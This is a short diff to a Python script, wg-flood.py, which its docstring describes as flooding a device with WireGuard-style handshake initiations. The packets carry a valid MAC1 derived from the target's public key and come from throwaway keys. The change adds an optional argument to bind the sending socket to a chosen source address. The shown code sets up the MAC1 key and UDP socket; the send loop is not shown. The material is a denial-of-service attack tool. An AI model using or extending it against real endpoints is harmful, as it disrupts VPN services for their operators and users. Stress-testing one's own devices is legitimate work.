@@ -1,7 +1,7 @@
 #!/usr/bin/env python3
 """Floods a device with handshake initiations that carry a valid MAC1 (anyone who knows the
 device's public key can make one) from throwaway keys, as fast as one thread can send.
-   wg-flood.py PUBLIC_KEY_BASE64 HOST PORT SECONDS"""
+   wg-flood.py PUBLIC_KEY_BASE64 HOST PORT SECONDS [SOURCE_ADDRESS]"""
 import base64
 import hashlib
 import os
@@ -14,6 +14,8 @@ pub = base64.b64decode(sys.argv[1])
 host, port, seconds = sys.argv[2], int(sys.argv[3]), float(sys.argv[4])
 mac1_key = hashlib.blake2s(b"mac1----" + pub).digest()
 sock = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
+if len(sys.argv) > 5:
+    sock.bind((sys.argv[5], 0))
 sock.connect((host, port))
 end = time.monotonic() + seconds
 sent = 0
